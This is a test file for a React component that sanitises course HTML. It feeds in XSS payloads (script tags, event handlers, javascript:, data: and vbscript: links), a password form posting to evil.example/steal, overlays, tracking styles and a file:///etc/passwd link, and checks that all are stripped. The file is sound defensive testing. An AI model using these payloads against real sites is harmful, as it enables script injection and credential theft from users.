import { act, fireEvent, render, screen } from '@testing-library/react';
import { HtmlView, sanitizeServiceHtml } from './html_view';

const launcher = vi.hoisted(() => ({
  canOpenUrl: vi.fn(async () => true),
  openUrl: vi.fn(async (_url: string) => {}),
  dial: vi.fn(async () => {}),
}));
vi.mock('../platform/url_launcher', () => launcher);

declare global {
  interface Window {
    __pwned?: number;
  }
}

beforeEach(() => {
  launcher.openUrl.mockClear();
  launcher.canOpenUrl.mockClear();
  delete window.__pwned;
});

function view(html: string) {
  const { container } = render(<HtmlView html={html} />);
  return container.querySelector<HTMLElement>('[data-html-view]')!;
}

describe('HtmlView', () => {
  it('keeps the formatting of a course section', () => {
    const box = view(
      '<p>Learn <b>Excel</b> and <i>VBA</i></p><ul><li>One</li><li>Two</li></ul>' +
        '<table><tr><td colspan="2">Cell</td></tr></table><img src="https://cdn.example.com/a.png" alt="chart">',
    );
    expect(box.querySelector('b')).toHaveTextContent('Excel');
    expect(box.querySelectorAll('li')).toHaveLength(2);
    expect(box.querySelector('td')).toHaveAttribute('colspan', '2');
    expect(screen.getByAltText('chart')).toHaveAttribute('src', 'https://cdn.example.com/a.png');
  });

  it.each([
    ['a script tag', '<p>hi</p><script>window.__pwned = 1</script>'],
    ['an error handler', '<img src="x" onerror="window.__pwned = 1">'],
    ['a load handler on an svg', '<svg onload="window.__pwned = 1"><circle r="3"/></svg>'],
    ['a body handler', '<body onload="window.__pwned = 1"><p>x</p></body>'],
    [
      'a frame',
      '<iframe src="javascript:window.__pwned = 1"></iframe><iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>',
    ],
    ['an object', '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x">'],
    [
      'a style sheet',
      '<style>body{display:none}</style><link rel="stylesheet" href="https://evil.example/x.css">',
    ],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
  ])('runs nothing from %s and keeps no trace of it', (_name, html) => {
    const box = view(html);
    expect(window.__pwned).toBeUndefined();
    expect(box.querySelector('script, iframe, object, embed, style, link, meta, svg, body')).toBeNull();
    for (const el of box.querySelectorAll('*')) {
      for (const attr of el.getAttributeNames()) expect(attr).not.toMatch(/^on/i);
    }
    expect(box.innerHTML).not.toMatch(/pwned/);
  });

  it('drops forms and their controls, keeping the text', () => {
    const box = view(
      '<form action="https://evil.example/steal" method="post">Password: <input name="p" type="password">' +
        '<button formaction="https://evil.example">Send</button><textarea>t</textarea><select><option>o</option></select></form>',
    );
    expect(box.querySelector('form, input, button, textarea, select, option')).toBeNull();
    expect(box).toHaveTextContent('Password:');
  });

  it('keeps no overlay: positioning styles, classes and ids are removed, harmless text styles stay', () => {
    const box = view(
      '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red">Win a prize</div>' +
        '<div class="MuiBackdrop-root velnok-page" id="root">Also</div>' +
        '<span style="color: #B1097C; font-weight: bold; position: absolute">Brand</span>' +
        '<p style="background-image: url(https://evil.example/t.gif); color: red">Tracked</p>',
    );
    const [overlay, classed] = box.querySelectorAll('div');
    expect(overlay).not.toHaveAttribute('style');
    expect(classed).not.toHaveAttribute('class');
    expect(classed).not.toHaveAttribute('id');
    const brand = screen.getByText('Brand');
    expect(brand.getAttribute('style')).toBe('color: #B1097C; font-weight: bold');
    expect(screen.getByText('Tracked').getAttribute('style')).toBe('color: red');
    expect(box.innerHTML).not.toMatch(/position|z-index|url\(/i);
  });

  it.each([
    'javascript:window.__pwned=1',
    ' JaVaScRiPt:window.__pwned=1',
    'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
    'vbscript:msgbox(1)',
    '/relative/path',
    'file:///etc/passwd',
  ])('a link to %j loses its address and a tap on it opens nothing', async (href) => {
    view(`<a href="${href}">Click me</a>`);
    const link = screen.getByText('Click me');
    expect(link).not.toHaveAttribute('href');
    fireEvent.click(link);
    await act(async () => {});
    expect(launcher.openUrl).not.toHaveBeenCalled();
    expect(window.__pwned).toBeUndefined();
  });

  it('opens a web link outside the app instead of inside the page', async () => {
    view('<p>See <a href="https://example.com/policy" target="_self"><b>the policy</b></a></p>');
    const link = screen.getByText('the policy').closest('a')!;
    expect(link).not.toHaveAttribute('target');
    const click = new MouseEvent('click', { bubbles: true, cancelable: true });
    screen.getByText('the policy').dispatchEvent(click);
    await act(async () => {});
    expect(click.defaultPrevented).toBe(true);
    expect(launcher.canOpenUrl).toHaveBeenCalledWith('https://example.com/policy');
    expect(launcher.openUrl).toHaveBeenCalledWith('https://example.com/policy');
  });

  it.each([
    ['https://cdn.example.com/p.png', true],
    ['http://cdn.example.com/p.png', true],
    ['assets/svgs/refresh.svg', true],
    ['data:image/png;base64,iVBORw0KGgo=', false],
    ['javascript:alert(1)', false],
    ['//evil.example/p.png', false],
    ['blob:https://example.com/1', false],
  ])('an image from %j is kept: %s', (src, kept) => {
    const box = view(`<img src="${src}" alt="pic">`);
    const img = box.querySelector('img')!;
    if (kept) expect(img).toHaveAttribute('src', src);
    else expect(img).not.toHaveAttribute('src');
  });

  it('keeps pictures and tables inside its box', () => {
    const box = view(
      '<img src="https://cdn.example.com/wide.png" width="3000"><table><tr><td>x</td></tr></table>',
    );
    expect(getComputedStyle(box.querySelector('img')!).maxWidth).toBe('100%');
    expect(getComputedStyle(box.querySelector('table')!).maxWidth).toBe('100%');
    expect(getComputedStyle(box).overflowWrap).toBe('anywhere');
  });

  it('shows nothing for no HTML', () => {
    expect(sanitizeServiceHtml(undefined)).toBe('');
    expect(sanitizeServiceHtml(null)).toBe('');
    expect(view('').innerHTML).toBe('');
  });
});
